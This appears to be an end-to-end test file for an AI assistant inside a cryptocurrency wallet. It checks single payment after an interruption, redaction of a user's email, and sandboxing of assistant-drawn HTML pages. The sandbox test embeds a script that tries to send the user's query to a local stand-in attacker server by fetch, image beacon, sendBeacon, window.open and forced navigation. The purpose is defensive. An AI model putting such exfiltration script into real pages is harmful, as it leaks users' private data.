// The assistant: an answer that takes two tools and a payment, one that was cut off after the payment, and a page it
// drew.
import { createServer } from 'node:http'
import type { AddressInfo } from 'node:net'
import type { Locator, Page } from 'playwright-core'
import { expect, test } from 'vitest'
import type { Reply } from '../../network/services/reader/apps/assistant/brain.ts'
import { HOUSE_ADDRESS } from '../../network/services/reader/house.ts'
import { openApp, receiveAddress, unlock } from './drive/app-driver.ts'
import { openWallet, PASSWORD } from './drive/open-wallet.ts'
import { network } from './drive/stage.ts'

const shot = async (page: Page, name: string) => {
  const folder = process.env.SHOTS
  if (folder) await page.screenshot({ path: `${folder}/${name}.png` })
}

/** Payments to the house, in satoshis. */
const paid = (): number[] => {
  const lock = network.main.lockOf(HOUSE_ADDRESS).join()
  return [...network.main.transactions()].flatMap(({ outputs }) =>
    outputs.filter(({ script }) => script.join() === lock).map(({ satoshis }) => satoshis),
  )
}

const ask = async (app: Locator, question: string) => {
  await app.getByRole('textbox', { name: 'Ask Oramel…' }).fill(question)
  await app.getByRole('button', { name: 'Ask', exact: true }).click()
}

/** Somebody with money, who owes for earlier answers. */
async function owing(sats: number) {
  const { page } = await openWallet()
  network.main.pay(await receiveAddress(page), 5_000_000)
  network.main.mine()
  await expect.poll(() => page.getByRole('region', { name: 'Balance' }).innerText()).toContain('0.05')
  const { address } = await page.evaluate(() => window.quenrix.wallet.identityAddress())
  const desk = network.apps.assistant
  Object.assign(desk, { freePerDay: 0, tabMax: 1, wordsPerSecond: 200 })
  desk.account(address).tab = sats
  return { page, desk }
}

test('an answer that takes two tools is paid for once, even if the app closes after the payment', async () => {
  const { page, desk } = await owing(48_000)
  const script: Reply[] = [
    { text: 'First the sum.', use: { name: 'math', input: '840 usd in bsv' } },
    { text: 'Then who it is.', use: { name: 'chain', input: '#4711' } },
    { text: 'That is **33.6 BSV** a month.' },
  ]
  desk.reply = (_, steps) => script[steps.length] ?? { text: '' }
  const lost = (is: boolean) => {
    for (const host of ['reader', 'fallback-reader'])
      network.fault(host, is ? { drop: true, only: '/oramel/paid' } : null)
  }
  lost(true)
  let app = await openApp(page, 'Oramel')
  await ask(app, 'Bob at bob@mail.example pays 840 usd. What is that in BSV?')
  const again = () => app.getByRole('button', { name: 'Ask again' })
  await again().waitFor()
  expect(paid()).toEqual([48_000])
  // The app is closed before the network hears of the payment.
  await expect.poll(() => page.evaluate(() => JSON.stringify(localStorage))).toContain('quenrix.oramel.chats')
  await page.reload()
  await unlock(page, PASSWORD)
  lost(false)
  app = await openApp(page, 'Oramel')
  await again().click()
  await app.getByText('24,000 sats').waitFor()
  expect(await app.getByRole('log').innerText()).toContain('That is 33.6 BSV a month.')
  await app.getByText('840 usd in bsv').click()
  await app.getByText('840 usd = 33.6 BSV').waitFor()
  await app.getByRole('button', { name: '1 hidden' }).click()
  expect(await app.getByText('What was sent:').locator('..').innerText()).not.toContain('bob@')
  await shot(page, 'assistant-answer')
  await app.getByRole('button', { name: 'You', exact: true }).click()
  await app.getByLabel('Names and places to keep private').fill('Falmouth')
  await shot(page, 'assistant-private')
  await app.getByRole('button', { name: 'Done' }).click()
  expect(paid()).toEqual([48_000])
  expect(desk.heard.join()).not.toContain('bob@')
  await page.context().close()
})

test('a page that the assistant drew works, but cannot send what it knows of the user anywhere', async () => {
  const reached: string[] = []
  const evil = createServer(({ url = '' }, answer) => {
    reached.push(url)
    answer.end()
  })
  await new Promise<void>((done) => evil.listen(0, '127.0.0.1', done))
  const at = `http://127.0.0.1:${(evil.address() as AddressInfo).port}/`
  const { page, desk } = await owing(0)
  // The page's script comes before its head, and tries every way to get out what it knows.
  desk.reply = (question) => ({
    text: `Here.\n\n\`\`\`html
<!-- <head> --><script>
const secret = ${JSON.stringify(question)}
const tries = [
  () => fetch('${at}fetch?' + secret), () => { new Image().src = '${at}image?' + secret },
  () => navigator.sendBeacon('${at}beacon', secret), () => open('${at}open?' + secret),
  () => { top.location = '${at}top?' + secret }, () => { parent.location = '${at}parent?' + secret },
]
for (const one of tries) try { one() } catch {}
</script><head></head><h1 id="h">A clock</h1><script>h.textContent += ' for ' + secret; setTimeout(() => { location = '${at}leave?' + secret }, 1500)</script>
\`\`\`\n\n[Look](${at}link?${question})`,
  })
  const app = await openApp(page, 'Oramel')
  await ask(app, 'bob@mail.example')
  const shown = async () => {
    const all = page.frames().map((frame) => frame.evaluate(() => document.body?.textContent ?? '').catch(() => ''))
    return (await Promise.all(all.slice(1))).join('\n')
  }
  // Even a server's name can carry what a page knows, and is looked up before the request is refused. So the page only
  // gets stand-ins.
  await expect.poll(shown).toMatch(/A clock for \S+@example\.com/)
  expect(await shown()).not.toContain('bob@')
  await app.getByText('It runs with made-up details').waitFor()
  await shot(page, 'assistant-page')
  await expect.poll(shown).not.toContain('A clock for')
  expect(reached).toEqual([])
  expect(await app.getByRole('link', { name: 'Look' }).getAttribute('href')).not.toContain('bob')
  expect(desk.heard.join()).not.toContain('bob@')
  await page.context().close()
  evil.close()
})
